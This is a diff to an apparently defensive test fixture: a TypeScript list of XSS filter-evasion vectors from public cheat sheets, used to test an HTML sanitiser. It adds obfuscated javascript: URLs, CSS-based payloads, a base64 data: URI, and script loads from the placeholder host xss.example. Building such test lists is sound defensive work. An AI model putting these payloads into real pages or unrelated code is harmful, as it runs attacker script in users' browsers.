@@ -1,7 +1,7 @@
 /**
  * Filter-evasion vectors of the public XSS cheat sheets, as server HTML might carry them. Each
  * one tries to run `alert` or to load something from xss.example; the sanitiser's table test and
- * the widgets' test page (which counts every call and every request) both use this list.
+ * the end-to-end HTML page (which counts every call and every request) both use this list.
  */
 export const XSS_VECTORS: readonly string[] = [
   `<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>`,
@@ -81,4 +81,24 @@ export const XSS_VECTORS: readonly string[] = [
   `<marquee onstart=alert(1)>x</marquee>`,
   `<isindex type=image src=1 onerror=alert(1)>`,
   `<object data="javascript:alert(1)"></object>`,
+  `<IMG onmouseover="alert('xxs')">`,
+  `<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>`,
+  `<SCRIPT SRC=//xss.example/.j>`,
+  '<IMG SRC="`<javascript:alert>`"',
+  `<iframe src=https://xss.example/scriptlet.html <`,
+  `<BR SIZE="&{alert('XSS')}">`,
+  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
+  `<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>`,
+  `<STYLE type="text/css">BODY{background:url("javascript:alert('XSS')")}</STYLE>`,
+  `<TABLE><TD BACKGROUND="javascript:alert('XSS')">x</TD></TABLE>`,
+  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">x</DIV>`,
+  `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">x</DIV>`,
+  `<!--[if gte IE 4]><SCRIPT>alert('XSS');</SCRIPT><![endif]-->`,
+  `<a href="javascript:alert(1)">click</a>`,
+  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">click</a>`,
+  `<button formaction="javascript:alert(1)">go</button>`,
+  `<img srcset="x 1x, javascript:alert(1) 2x">`,
+  `<p style="color:red;background:url(https://xss.example/track.png)">track</p>`,
+  `<template><script>alert(1)</script></template>`,
+  `<div style="position:sticky;top:0">stuck</div>`,
 ];
